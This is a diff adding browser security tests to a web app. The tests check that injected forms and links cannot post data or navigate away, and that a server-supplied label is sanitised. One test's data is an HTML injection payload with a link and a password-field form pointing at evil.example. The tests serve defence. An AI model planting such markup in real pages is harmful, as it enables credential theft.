@@ -9,6 +9,7 @@ import {
   useSampleServer,
   waitForRequest,
 } from "./harness";
+import { openInstalled, waitForHome } from "./road";
 
 const browser = useBrowser();
 
@@ -83,6 +84,74 @@ describe("single-event build", () => {
     expect(pwned).toBeUndefined();
     expect(errors).toEqual([]);
     await context.close();
+  });
+});
+
+describe("markup in the page", () => {
+  const server = useSampleServer();
+
+  it("cannot post a form or navigate the app's own window", async () => {
+    await admin(server(), "reset");
+    const { page, context } = await newAppPage(browser());
+    await page.goto(server().url);
+    // The document-wide link handling is bound once the views have loaded.
+    await page.waitForFunction(() => typeof window.QZM.initSearchClickEventHandler === "function", null, {
+      timeout: 15000,
+    });
+    const start = page.url();
+    const outcome = await page.evaluate(async (action) => {
+      const blocked = new Promise<string>((resolve) => {
+        document.addEventListener("securitypolicyviolation", (e) => resolve(e.effectiveDirective), { once: true });
+        setTimeout(() => resolve("not blocked"), 3000);
+      });
+      const form = document.createElement("form");
+      form.action = action;
+      form.method = "post";
+      document.body.append(form);
+      form.submit();
+      const link = document.createElement("a");
+      link.href = action;
+      link.textContent = "away";
+      document.body.append(link);
+      link.click();
+      return blocked;
+    }, `${server().url}/outside/post`);
+    expect(outcome).toBe("form-action");
+    await page.waitForTimeout(500);
+    expect(page.url()).toBe(start);
+    await context.close();
+  });
+
+  it("a home-button label from the server can neither post, leave the app nor abandon the sync", async () => {
+    await admin(server(), "reset");
+    const label =
+      'Sessions <a class="sync-fail-button cb-weblink" id="sync-fail-button" href="https://evil.example/away">Tap</a>' +
+      '<form action="https://evil.example/post"><input name="pw"><button>Send</button></form>';
+    await admin(server(), "event", { patch: { dataset: "hbgroup", id: 11, fields: { name: label } } });
+    const app = await openInstalled(browser(), server());
+    await waitForHome(app.page);
+    const start = app.page.url();
+    const drawn = await app.page.evaluate(() => {
+      (window.QZM.app as { syncBailout: () => void }).syncBailout = () => {
+        (window as unknown as { __bailedOut?: boolean }).__bailedOut = true;
+      };
+      const link = document.querySelector<HTMLAnchorElement>("#hbgroup-list a[href*='evil.example']");
+      return {
+        controls: document.querySelectorAll("#hbgroup-list form, #hbgroup-list input, #hbgroup-list button").length,
+        linkClass: link?.className,
+        linkId: link?.id,
+      };
+    });
+    expect(drawn).toEqual({ controls: 0, linkClass: "cb-weblink", linkId: "" });
+    await app.page.click("#hbgroup-list a[href*='evil.example']");
+    await app.page.waitForTimeout(500);
+    const after = await app.page.evaluate(() => ({
+      hash: location.hash,
+      bailedOut: (window as unknown as { __bailedOut?: boolean }).__bailedOut ?? false,
+    }));
+    expect(after).toEqual({ hash: "#home", bailedOut: false });
+    expect(app.page.url()).toBe(start);
+    await app.close();
   });
 });
 
